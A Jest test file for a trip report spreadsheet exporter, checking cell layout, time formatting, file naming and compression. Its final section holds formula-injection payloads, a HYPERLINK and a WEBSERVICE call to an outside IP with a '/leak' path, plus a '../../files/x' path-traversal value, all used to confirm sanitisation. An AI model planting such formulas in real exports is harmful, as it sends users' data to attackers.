/*
 * Builds trip report workbooks from sample records, reads the Base64 result back with the same
 * spreadsheet library and compares cells, so the checks cover what a reader of the file gets and
 * not just the rows handed to the library. Three shared trips (complete, empty, falsy) drive the
 * layout checks, and the penalty cases pass their own column list through the same builder. Later
 * cases feed cell-shaped objects and odd summary figures to show they end as plain text or
 * numbers, and file naming is checked without building a workbook.
 */
import * as XLSX from '@e965/xlsx';

import type { TripRecord } from '../../lib/tripRecord';
import { buildTripReportWorkbook, PENALTY_TRIP_COLUMNS, workbookFileName } from './tripReportWorkbook';

/**
 * Order matters as much as wording: index 5 is sheet column F and index 14 is column O, which
 * later checks address directly. Both reports are compared with this one list.
 */
const TITLES = [
  'S.No',
  'Trip ID',
  'Trip Type',
  'Trip Status',
  'Trip Date',
  'Trip Time',
  'Source',
  'Destination',
  'Landmark',
  'Vehicle Reg. No.',
  'Vehicle Type',
  'Company Name',
  'Vendor Name',
  'Guard Required',
  'Guard Amount (₹)',
  'Fixed Rate (₹)',
  'Guard Rate (₹)',
];

// Jest runs without ES module support, so the dynamic import is answered with the same library, required.
jest.mock('./loadXlsx', () => ({ loadXlsx: async () => require('@e965/xlsx') }));

/**
 * Fills all seventeen columns. The trip time is 03:15 UTC and is expected as 08:45 AM, so the
 * expectation rests on an offset of +05:30.
 */
const full: TripRecord = {
  _id: 'trip-9',
  refTripId: 'QT100009',
  tripType: 'PICKUP',
  tripStatus: 'FULFILLED',
  tripDate: '2027-01-14T18:30:00.000Z',
  tripTime: '2027-01-15T03:15:00.000Z',
  route: { source: { locationName: 'Koramangala' }, destination: { locationName: 'Whitefield' } },
  landmark: 'Near Metro Station',
  registrationNumber: 'KA01AB1234',
  vehicleType: { name: 'Sedan' },
  companyDetails: { name: 'Acme Software Pvt Ltd' },
  vendorDetails: { name: 'SHARMA TRAVELS' },
  guardRequired: true,
  guardAmount: { $numberDecimal: '150.50' },
  pricingRule: { fixedRate: { $numberDecimal: '475.00' }, guardRate: { $numberDecimal: '150' } },
};
// Everything missing: every fallback.
const bare: TripRecord = { _id: 'trip-3' };
// Falsy values and a decimal text "0", which is written, not replaced; a plain number has no decimal text.
const zeros: TripRecord = {
  _id: 'trip-1',
  refTripId: '',
  tripTime: '07:30',
  guardRequired: false,
  guardAmount: { $numberDecimal: '0' },
  pricingRule: { fixedRate: { $numberDecimal: '' }, guardRate: 150 },
};

/**
 * With `header: 1` rows come back as arrays by position, `defval` fills gaps with null and
 * `blankrows` keeps the empty rows, so row indexes match the sheet. The book is returned too
 * because these arrays lose the cell types.
 */
async function readBack(base64: string) {
  const book = XLSX.read(base64, { type: 'base64' });
  const cells = (name: string) => XLSX.utils.sheet_to_json<unknown[]>(book.Sheets[name], { header: 1, defval: null, blankrows: true });
  return { book, cells };
}

/** The summary rows after the title when neither the filters nor the summary give a value. */
const EMPTY_SUMMARY = [
  ['Month', '-'],
  ['Vendor', '-'],
  ['Company', '-'],
  ['Location', '-'],
  [null, null],
  ['Total Trips', 0],
  ['Expected Earnings (₹)', 0],
];

describe('the trip report workbook', () => {
  it('holds "Summary" then "Trips", every cell in place', async () => {
    const base64 = await buildTripReportWorkbook(
      { totalCount: 3, totalPages: 1, totalEarnings: 1250.5, totalPenalty: 75 },
      [full, bare, zeros],
      { vendor: 'SHARMA TRAVELS', company: 'All Companies', location: 'All Locations', month: 'Jan 2027' },
    );
    const { book, cells } = await readBack(base64);
    expect(book.SheetNames).toEqual(['Summary', 'Trips']);

    // The title row holds one cell, but the sheet is two columns wide, so the missing second cell
    // reads back as null; the two spacer rows become pairs of nulls.
    expect(cells('Summary')).toEqual([
      ['Trip Report Summary', null],
      [null, null],
      ['Month', 'Jan 2027'],
      ['Vendor', 'SHARMA TRAVELS'],
      ['Company', 'All Companies'],
      ['Location', 'All Locations'],
      [null, null],
      ['Total Trips', 3],
      ['Expected Earnings (₹)', 1250.5],
    ]);
    // Numbers are number cells, texts text cells; no penalty row.
    expect(book.Sheets.Summary.B8.t).toBe('n');
    expect(book.Sheets.Summary.B3.t).toBe('s');
    // Two columns by nine rows: one extra summary row would stretch the range to B10.
    expect(book.Sheets.Summary['!ref']).toBe('A1:B9');

    const trips = cells('Trips');
    expect(trips[0]).toEqual(TITLES);
    // The date is formatted here by the same locale call as in the builder, so it matches in any
    // locale, while the time is a fixed text.
    expect(trips[1]).toEqual([
      1,
      'QT100009',
      'PICKUP',
      'FULFILLED',
      new Date('2027-01-14T18:30:00.000Z').toLocaleDateString(),
      '08:45 AM',
      'Koramangala',
      'Whitefield',
      'Near Metro Station',
      'KA01AB1234',
      'Sedan',
      'Acme Software Pvt Ltd',
      'SHARMA TRAVELS',
      'Yes',
      '150.50',
      '475.00',
      '150',
    ]);
    // The serial number comes from the position in the list, so `trip-3` is numbered 2. A missing
    // guard flag reads "No", not "-".
    expect(trips[2]).toEqual([2, '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', 'No', '-', '-', '-']);
    // "07:30" is no date-time and passes through unchanged. The amount "0" is a non-empty text and
    // stays, while the empty fixed rate and the plain number 150 both become "-".
    expect(trips[3]).toEqual([3, '-', '-', '-', '-', '07:30', '-', '-', '-', '-', '-', '-', '-', 'No', '0', '-', '-']);
    expect(trips).toHaveLength(4);
    // The money columns stay text, "0" included.
    expect(book.Sheets.Trips.O4).toMatchObject({ t: 's', v: '0' });
  });

  it('falls back to "-" and 0 without filters or summary', async () => {
    const { cells } = await readBack(await buildTripReportWorkbook(undefined, [bare], undefined));
    expect(cells('Summary').slice(2)).toEqual(EMPTY_SUMMARY);
  });
});

describe('the time column', () => {
  // The first two rows are the same instant written in two ways: 01:15 UTC is 06:45 at +05:30. A
  // bare date must stay as it is, since parsing it would give midnight UTC and show a time nobody
  // entered. An undefined column list makes the builder use its default columns.
  it.each<[string, string, string, typeof PENALTY_TRIP_COLUMNS | undefined]>([
    ['trip report', '2027-01-01T01:15:00.000Z', '06:45 AM', undefined],
    ['trip report', '2027-01-01T06:45:00+05:30', '06:45 AM', undefined],
    ['trip report', '10:30 AM', '10:30 AM', undefined],
    ['trip report', '2027-01-01', '2027-01-01', undefined],
    ['penalty report', '2027-01-01T01:15:00.000Z', '06:45 AM', PENALTY_TRIP_COLUMNS],
    ['penalty report', '10:30 AM', '10:30 AM', PENALTY_TRIP_COLUMNS],
  ])('of the %s holds tripTime %p as the text %p', async (_report, tripTime, shown, columns) => {
    const base64 = await buildTripReportWorkbook({}, [{ ...full, tripTime }], undefined, columns);
    const { book, cells } = await readBack(base64);
    expect(cells('Trips')[1][5]).toBe(shown);
    // F2 is the same cell as `[1][5]` above, checked in raw form to show the time is stored as
    // text and not as a spreadsheet time number.
    expect(book.Sheets.Trips.F2).toMatchObject({ t: 's', v: shown });
  });
});

describe('workbookFileName', () => {
  // A missing or empty month becomes "Data". Each slash turns into an underscore while dots stay,
  // so "../../files/x" ends as one name without separators.
  it.each([
    [{ month: 'Jan 2027' }, 'Trips_Report_Jan 2027.xlsx'],
    [{}, 'Trips_Report_Data.xlsx'],
    [undefined, 'Trips_Report_Data.xlsx'],
    [{ month: '' }, 'Trips_Report_Data.xlsx'],
    [{ month: 'Dec/2026' }, 'Trips_Report_Dec_2026.xlsx'],
    [{ month: '../../files/x' }, 'Trips_Report_.._.._files_x.xlsx'],
  ])('%p is written as %p', (filters, name) => {
    expect(workbookFileName(filters)).toBe(name);
  });
});

describe('the penalty report workbook', () => {
  // Invoice amounts in every form the service sends; none of them may reach the workbook.
  const penaltyTrips: TripRecord[] = [
    { ...full, invoice: { baseAmount: { $numberDecimal: '475.00' }, penalty: { $numberDecimal: '50.00' }, remarks: 'Late arrival' } },
    { _id: 'p-2', refTripId: 'QT2', tripTime: '08:15', tripStatus: 'FULFILLED', invoice: { baseAmount: { $numberDecimal: 'n/a' }, penalty: 75 } },
    { _id: 'p-3', refTripId: 'QT3', tripDate: 'not a date', guardRequired: true, pricingRule: { fixedRate: { $numberDecimal: '500' } } },
  ];

  it('writes the trip columns cell by cell, "-" for what is missing, and no penalty figure', async () => {
    // `totalEarnings` is NaN to exercise the fallback to 0, and `totalPenalty` is set to 125 so
    // that its absence from the sheets can be checked below.
    const base64 = await buildTripReportWorkbook(
      { totalCount: 3, totalPages: 1, totalEarnings: NaN, totalPenalty: 125 },
      penaltyTrips,
      { vendor: 'All Vendors', company: 'All Companies', location: 'All Locations', month: 'Dec 2026' },
      PENALTY_TRIP_COLUMNS,
    );
    const { book, cells } = await readBack(base64);
    expect(book.SheetNames).toEqual(['Summary', 'Trips']);
    // Not-a-number is written 0; the sheet still ends after row 9.
    expect(cells('Summary').slice(7)).toEqual([
      ['Total Trips', 3],
      ['Expected Earnings (₹)', 0],
    ]);
    expect(book.Sheets.Summary['!ref']).toBe('A1:B9');

    const trips = cells('Trips');
    expect(trips[0]).toEqual(TITLES);
    expect(trips[1].slice(0, 4)).toEqual([1, 'QT100009', 'PICKUP', 'FULFILLED']);
    expect(trips[2]).toEqual([2, 'QT2', '-', 'FULFILLED', '-', '08:15', '-', '-', '-', '-', '-', '-', '-', 'No', '-', '-', '-']);
    // An unreadable date gives "-" instead of "Invalid Date", and the fixed rate appears although
    // the other two money values are missing.
    expect(trips[3]).toEqual([3, 'QT3', '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', 'Yes', '-', '500', '-']);
    expect(trips).toHaveLength(4);
    // Titles take row 1, so the second trip sits in row 3 and the third in row 4.
    expect(book.Sheets.Trips.A3).toMatchObject({ t: 'n', v: 2 });
    expect(book.Sheets.Trips.P4).toMatchObject({ t: 's', v: '500' });

    const everyCell = [...cells('Summary'), ...trips].flat();
    // `toContain` compares whole cells strictly, so "150.50" does not count as "50.00". The base
    // amount "475.00" is left out of the list because the same text is rightly present as the
    // first trip's fixed rate.
    for (const invoiceValue of ['50.00', 75, 125, 'n/a', 'Late arrival']) expect(everyCell).not.toContain(invoiceValue);
  });

  it('is written compressed, and the cells read back the same', async () => {
    const many: TripRecord[] = Array.from({ length: 300 }, (_, i) => ({ ...full, _id: `t-${i}`, refTripId: `QT${100000 + i}` }));
    const base64 = await buildTripReportWorkbook({ totalCount: 300, totalEarnings: 142500 }, many, { month: 'Dec 2026' }, PENALTY_TRIP_COLUMNS);
    const bytes = Buffer.from(base64, 'base64');
    // Every zip entry's local header names its method at byte 8: 8 is deflate, 0 would be stored.
    const methods: number[] = [];
    // The search looks for the four-byte signature that starts each local header and resumes just
    // past it, collecting one method per entry found.
    for (let at = bytes.indexOf('PK\x03\x04'); at >= 0; at = bytes.indexOf('PK\x03\x04', at + 4)) methods.push(bytes.readUInt16LE(at + 8));
    // `every` is true for an empty list, so without this count the next check would pass even if
    // no header were found.
    expect(methods.length).toBeGreaterThan(3);
    expect(methods.every((method) => method === 8)).toBe(true);

    const { book, cells } = await readBack(base64);
    // The same book written without compression is the yardstick: the compressed file must be
    // under a third of its size.
    const stored = XLSX.write(book, { type: 'buffer', bookType: 'xlsx', compression: false }) as Buffer;
    expect(bytes.length * 3).toBeLessThan(stored.length);
    const trips = cells('Trips');
    expect(trips).toHaveLength(301);
    // Row 300 is the trip with `i` = 299, hence QT100299; apart from the serial number and the ID
    // it must equal the first trip's row.
    expect(trips[300]).toEqual(trips[1].map((value, column) => (column === 0 ? 300 : column === 1 ? 'QT100299' : value)));
    expect(trips[1][14]).toBe('150.50');
  });
});

describe('members shaped like spreadsheet cells', () => {
  // The library reads an object `{t, v, f}` as a cell of its own; written, it would be a live formula.
  const link = { t: 's', v: 'click', f: 'HYPERLINK("http://198.51.100.7/x","click")' };
  // Typed as a number, unlike `link`, so a check that looked at the cell type instead of the
  // value's own type would be caught.
  const fetcher = { t: 'n', v: 1, f: 'WEBSERVICE("http://198.51.100.7/leak")' };
  const shaped = { ...full, _id: 'trip-cells' } as Record<string, unknown>;
  for (const key of ['refTripId', 'tripType', 'tripStatus', 'tripDate', 'tripTime', 'landmark', 'registrationNumber']) shaped[key] = link;
  // The destination wraps the object in an array, which must be turned down just like the bare
  // object.
  shaped.route = { source: { locationName: fetcher }, destination: { locationName: [link] } };
  shaped.vehicleType = { name: link };
  shaped.companyDetails = { name: fetcher };
  shaped.vendorDetails = { name: { t: 'b', v: true } };
  // Any object is truthy, so this proves that the guard column answers "Yes" to a strict `true`
  // alone.
  shaped.guardRequired = link;
  shaped.guardAmount = link;
  // The first rate hides the object one level down inside `$numberDecimal`; the second has no such
  // member at all. Both must end as "-".
  shaped.pricingRule = { fixedRate: { $numberDecimal: link }, guardRate: fetcher };

  it.each([
    ['trip report', undefined],
    ['penalty report', PENALTY_TRIP_COLUMNS],
  ])('the %s writes only text and number cells, no formula', async (_report, columns) => {
    const base64 = await buildTripReportWorkbook(
      { totalCount: fetcher, totalEarnings: link } as never,
      [shaped as TripRecord, full],
      { vendor: link, company: fetcher, location: [link], month: { t: 's', v: 'Jan 2027' } } as never,
      columns,
    );
    const { book, cells } = await readBack(base64);
    for (const name of book.SheetNames) {
      const sheet = book.Sheets[name];
      for (const [address, cell] of Object.entries(sheet)) {
        // Keys starting with "!" hold sheet metadata such as the range, not cells.
        if (address.startsWith('!')) continue;
        // The address is put on both sides so that a failure names the offending cell.
        expect({ address, formula: (cell as XLSX.CellObject).f }).toEqual({ address, formula: undefined });
        expect({ address, type: ['s', 'n'].includes((cell as XLSX.CellObject).t) }).toEqual({ address, type: true });
      }
    }
    expect(cells('Summary').slice(2)).toEqual(EMPTY_SUMMARY);
    const trips = cells('Trips');
    expect(trips[1]).toEqual([1, '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', '-', 'No', '-', '-', '-']);
    // The good trip beside it is written as before.
    expect(trips[2].slice(0, 3)).toEqual([2, 'QT100009', 'PICKUP']);
  });

  // Numeric texts are converted, but a blank one is not taken as a number. `[5]` would coerce to 5
  // through `Number`, so 0 here shows that arrays are never converted.
  it.each([
    [{ totalCount: '3', totalEarnings: '1250.50' }, 3, 1250.5],
    [{ totalCount: ' ', totalEarnings: 'lots' }, 0, 0],
    [{ totalCount: Infinity, totalEarnings: [5] }, 0, 0],
  ])('summary figures %p are written as the numbers %p and %p', async (summary, count, earnings) => {
    const { book } = await readBack(await buildTripReportWorkbook(summary as never, [full], undefined));
    expect(book.Sheets.Summary.B8).toMatchObject({ t: 'n', v: count });
    expect(book.Sheets.Summary.B9).toMatchObject({ t: 'n', v: earnings });
  });

  it('a file name is not made from a month that is no text', () => {
    expect(workbookFileName({ month: link } as never)).toBe('Trips_Report_Data.xlsx');
  });
});
